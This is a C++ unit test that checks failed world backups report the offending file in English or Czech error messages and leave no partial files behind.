// Nothing is left under the backups' names either way.
TEST_F(BackupsTest, FailuresNameTheFileInTheUsersLanguage) {
  struct Case {
    const char* what;
    std::function<fs::path()> arrange;  // the file the error must name
    const char* en;                     // "{what failed} {file}: {cause}"
    const char* cs;
  };
  const fs::path worlds = backups().backups_dir("b") / "worlds";
  const Case cases[] = {
      {"unreadable file",
       [&] {
         make_world("W");
         return put_unopenable_file(G / "saves/W");
       },
       "Can't read {}: File name too long", "Nelze přečíst {}: Název souboru je příliš dlouhý"},
      {"backups folder in the way",
       [&] {
         make_world("W");
         put(store().data_root() / "backups/b", "in the way");
         return worlds;
       },
       "Can't create the folder {}: Not a directory", "Nelze vytvořit složku {}: Není to složka"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const fs::path file = c.arrange();
    for (const bool english : {true, false}) {
      env.set_language(english ? "en" : "cs");
      auto a = test::call("backup_world", {{"instance", "b"}, {"world", "W"}});
      EXPECT_FALSE(a.ok);
      EXPECT_EQ(a.text(), fmt::format(fmt::runtime(english ? c.en : c.cs), path_to_utf8(file)));
    }
    std::error_code ec;
    for (fs::directory_iterator it(worlds, ec), end; !ec && it != end; it.increment(ec))
      ADD_FAILURE() << "left behind: " << it->path();
    if (file.native().size() >= PATH_MAX) remove_unopenable_file(file);
    fs::remove_all(G / "saves");
    fs::remove_all(store().data_root() / "backups");
  }
}
